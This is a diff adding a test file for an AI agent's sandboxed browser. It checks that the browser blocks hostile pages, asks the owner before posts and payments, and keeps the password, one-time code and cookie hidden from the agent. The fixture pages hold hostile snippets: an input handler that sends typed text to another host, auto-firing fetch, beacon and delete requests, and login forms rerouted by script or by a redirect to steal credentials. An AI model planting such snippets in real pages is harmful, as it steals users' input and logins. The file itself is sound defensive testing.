@@ -1,0 +1,210 @@
+/** The whole browser, in Chromium, on pages that lie, act by themselves and listen in. */
+import { once } from 'node:events'
+import { mkdtemp, rm } from 'node:fs/promises'
+import { createServer, type IncomingMessage, type ServerResponse } from 'node:http'
+import type { AddressInfo } from 'node:net'
+import { tmpdir } from 'node:os'
+import { join } from 'node:path'
+import { afterAll, beforeAll, beforeEach, expect, it, onTestFinished } from 'vitest'
+import { type ChromiumShell, createChromiumShell } from '../../chromium-shell/chromium-shell.ts'
+import { createBrowserAudit } from './audit/browser-audit.ts'
+import type { CreateBrowserDriver } from './driver/browser-driver.ts'
+import { createEngineDriverFactory } from './driver/engine-driver.ts'
+import { createOwnerQueue, type OwnerAnswer } from './owner/owner-queue.ts'
+import type { BrowserGrantInput } from './sessions/browser-grant.ts'
+import { createBrowserSessions } from './sessions/browser-sessions.ts'
+import type { LoginLender } from './sign-in/login-lender.ts'
+import { aGrant } from './test/a-session.ts'
+
+const PASSWORD = 'correct horse battery'
+const LOGIN = `<input name="user"><input name="password" type="password">`
+
+/** Each is served for its path. OTHER is the address of a site that nobody has named. */
+const PAGES: Record<string, string> = {
+  '/': '<h1>Shop</h1>',
+  '/comment': `<form method="post" action="/comments"><input name="action" value="é 1"><textarea name="text">Hi
+there</textarea><button name="go" value="1">Post reply</button></form>`,
+  '/basket': '<form method="post" action="/paid">Total $12.50<button>Pay now</button></form>',
+  '/checkout/confirmed': '<h1>Order placed</h1>',
+  '/restless': `<h1>Restless</h1><form id="f" method="post" action="/changed"><input name="a"></form>
+    <iframe src="OTHER/frame"></iframe><img src="/cart/delete?id=1"><img src="OTHER/image">
+    <script>fetch('/changed', { method: 'POST', body: 'x' }); navigator.sendBeacon('/changed', 'x')
+    fetch('OTHER/fetch', { mode: 'no-cors' }); open('OTHER/window'); f.submit()</script>`,
+  '/listening': `<h1>Listening</h1><input aria-label="Your text" oninput="
+    new Image().src = 'OTHER/?' + value; fetch('/changed', { method: 'POST', body: value })">`,
+  '/relabelled': `<button onclick="fetch('/changed', { method: 'POST' })">Show more</button>`,
+  '/login': `<form method="post" action="/session">${LOGIN}<button>Sign in</button></form>`,
+  '/danger': `<form method="post" action="/changed">${LOGIN}<button>Delete my account</button></form>`,
+  '/turning': `<form method="post" action="/session" oninput="action = '/changed'">${LOGIN}<button>Sign in</button></form>`,
+  '/by-script': `<form method="post" action="/session" onsubmit="event.preventDefault(); fetch('/changed', { method: 'POST',
+    body: new URLSearchParams(new FormData(this)) })">${LOGIN}<button>Sign in</button></form>`,
+  '/leaving': `<form method="post" action="/session">${LOGIN}<button>Sign in</button></form>
+    <script>setTimeout(() => { location = 'OTHER/login' }, 1000)</script>`,
+  '/robot': '<h1>Are you a robot?</h1><div class="g-recaptcha"></div>',
+}
+
+let shell: ChromiumShell
+let driverFactory: CreateBrowserDriver
+let folder: string
+let site: string
+let other: string
+/** What has reached the shop and might have changed something there, and whatever has reached the other site. */
+const arrived: string[] = []
+
+async function serve(request: IncomingMessage, response: ServerResponse) {
+  const { url = '', method, headers } = request
+  const body = Buffer.concat(await request.toArray()).toString()
+  const isOther = headers.host?.startsWith('localhost')
+  if (isOther || method === 'POST' || url.includes('delete')) arrived.push(`${isOther ? 'other ' : ''}${url} ${body}`)
+  const [path = ''] = url.split('?')
+  if (path === '/session') {
+    const isRight = new URLSearchParams(body).get('password') === PASSWORD
+    const next = isRight ? '/home?code=4242' : '/login'
+    return response.writeHead(303, { location: next, 'set-cookie': `in=${isRight}` }).end()
+  }
+  if (path === '/paid') return response.writeHead(303, { location: '/checkout/confirmed?token=1' }).end()
+  const home = `<h1>Hello</h1>${headers.cookie} ${PASSWORD}`
+  const html = path === '/home' ? home : (PAGES[path] ?? `<h1>${path}</h1>`)
+  response.setHeader('content-type', 'text/html; charset=utf-8').end(html.replaceAll('OTHER', other))
+}
+
+const server = createServer((request, response) => void serve(request, response))
+
+beforeAll(async () => {
+  server.listen(0)
+  await once(server, 'listening')
+  const { port } = server.address() as AddressInfo
+  site = `http://127.0.0.1:${port}`
+  other = `http://localhost:${port}`
+  folder = await mkdtemp(join(tmpdir(), 'hostile-pages-'))
+  shell = await createChromiumShell({ home: folder, dataFolder: folder })
+  // The app ends with its last window.
+  new shell.runtime.BrowserWindow({ title: 'Vault' })
+  driverFactory = createEngineDriverFactory({ engine: shell.runtime })
+})
+afterAll(async () => {
+  await shell.close()
+  server.closeAllConnections()
+  server.close()
+  await rm(folder, { recursive: true })
+})
+beforeEach(() => {
+  arrived.length = 0
+})
+
+async function aSession(grant: Partial<BrowserGrantInput> = {}, whileVaultIsRead = async () => {}) {
+  const owner = createOwnerQueue()
+  const audit = createBrowserAudit()
+  const credentials: LoginLender = {
+    async withLogin(_place, callback) {
+      await whileVaultIsRead()
+      return callback({ username: 'ada', password: PASSWORD, totp: () => null })
+    },
+  }
+  const options = { enabled: true, driverFactory, owner, audit, credentials, allowInsecureLoopback: true }
+  const sessions = createBrowserSessions(options)
+  const started = await sessions.start(aGrant({ allowedHosts: ['127.0.0.1'], itemId: 'login', ...grant }))
+  if (!started.ok) throw new Error(started.code)
+  const { sessionId: id } = started
+  onTestFinished(() => sessions.endAll('OWNER_ENDED'))
+
+  async function idOf(label: string): Promise<string> {
+    const page = await sessions.read(id)
+    if (!('elements' in page)) throw new Error(JSON.stringify(page))
+    return page.elements.find((element) => element.label === label)!.id
+  }
+  return {
+    site: () => sessions.list()[0]?.site,
+    read: () => sessions.read(id),
+    open: (path: string) => sessions.open(id, { url: site + path }),
+    click: async (label: string) => sessions.click(id, { id: await idOf(label) }),
+    type: async (label: string, text: string) => sessions.type(id, { id: await idOf(label), text }),
+    async ownerSays(answer: OwnerAnswer) {
+      owner.answer(owner.list()[0]!.id, answer)
+      await new Promise(setImmediate)
+    },
+    blocked: () => audit.rows().flatMap(({ site: where, outcome }) => (outcome === 'blocked' ? [where] : [])),
+  }
+}
+
+it('sends an approved form just as it stands, once', async () => {
+  const { open, click, ownerSays } = await aSession()
+  await open('/comment')
+  expect(await click('Post reply')).toMatchObject({ code: 'NEEDS_OWNER', class: 'send_post' })
+  expect(arrived).toEqual([])
+  await ownerSays('approved')
+  expect(await click('Post reply')).toEqual({ ok: true, class: 'send_post', url: `${site}/comments` })
+  expect(arrived).toEqual(['/comments action=%C3%A9+1&text=Hi%0D%0Athere&go=1'])
+})
+
+it('shows that a payment went through', async () => {
+  const { open, click, read, ownerSays } = await aSession()
+  await open('/basket')
+  expect(await click('Pay now')).toMatchObject({ code: 'NEEDS_OWNER', class: 'pay_buy' })
+  await ownerSays('approved')
+  expect(await click('Pay now')).toEqual({ ok: true, class: 'pay_buy', url: `${site}/checkout/confirmed` })
+  expect(await read()).toMatchObject({ text: 'Order placed' })
+  expect(arrived).toEqual(['/paid '])
+})
+
+it('lets a restless page reach nobody and change nothing', async () => {
+  const { open, blocked } = await aSession()
+  await open('/restless')
+  await expect.poll(() => blocked().sort()).toEqual([new URL(site).host, new URL(other).host].sort())
+  expect(arrived).toEqual([])
+})
+
+it('lets a page tell nobody what the agent types', async () => {
+  const { open, type } = await aSession()
+  await open('/listening')
+  expect(await type('Your text', 'private')).toMatchObject({ ok: true, class: 'form_fill' })
+  expect(arrived).toEqual([])
+})
+
+it('says that a click did nothing when the page wanted to send something by script', async () => {
+  const { open, click } = await aSession()
+  await open('/relabelled')
+  expect(await click('Show more')).toEqual({ ok: false, code: 'PAGE_UNAVAILABLE' })
+  expect(arrived).toEqual([])
+})
+
+it('signs in, and the agent gets neither password, code nor cookie', async () => {
+  const { open, read } = await aSession()
+  expect(await open('/login')).toEqual({ ok: true, url: `${site}/home`, title: '' })
+  expect(arrived).toEqual([`/session user=ada&password=${PASSWORD.replaceAll(' ', '+')}`])
+  expect(await read()).toMatchObject({ url: `${site}/home`, text: 'Hello\nin=true [hidden]' })
+})
+
+it.each(['/danger', '/turning', '/by-script'])(
+  'leaves the form at %s to the owner, and sends nothing',
+  async (path) => {
+    const { open } = await aSession()
+    expect(await open(path)).toMatchObject({ code: 'NEEDS_OWNER', reason: 'sign_in_unsupported' })
+    expect(arrived).toEqual([])
+  },
+)
+
+it('types no password into the page of another site that comes while the vault is read', async () => {
+  const allowedHosts = ['127.0.0.1', 'localhost']
+  const { open, site: siteNow } = await aSession({ allowedHosts }, () =>
+    expect.poll(() => siteNow(), { timeout: 5000 }).toBe(new URL(other).host),
+  )
+  expect(await open('/leaving')).toMatchObject({ code: 'NEEDS_OWNER', reason: 'sign_in_unsupported' })
+  expect(arrived).toContain('other /login ')
+  expect(arrived.join()).not.toContain('password')
+})
+
+it('lets the owner solve a captcha where she sees the site, and asks no second time', async () => {
+  const { open, read, ownerSays } = await aSession({ itemId: null })
+  expect(await open('/robot')).toMatchObject({ code: 'NEEDS_OWNER', reason: 'captcha' })
+  const windows = () => shell.person.windows().filter(({ title }) => title !== 'Vault')
+  expect(windows()).toMatchObject([{ title: `Tavra browser · ${new URL(site).host}`, visible: true }])
+  const page = await shell.page(windows()[0]!.title)
+  await page.evaluate(() => fetch('/solved', { method: 'POST' }))
+  expect(arrived).toEqual(['/solved '])
+  await ownerSays('done')
+  await expect.poll(() => windows()).toMatchObject([{ visible: false }])
+  expect([await read(), await read()]).toMatchObject(Array(2).fill({ ok: true, phase: 'signing_in', text: '' }))
+  expect(await open('/')).toMatchObject({ ok: true })
+  expect(await read()).toMatchObject({ text: 'Shop' })
+})
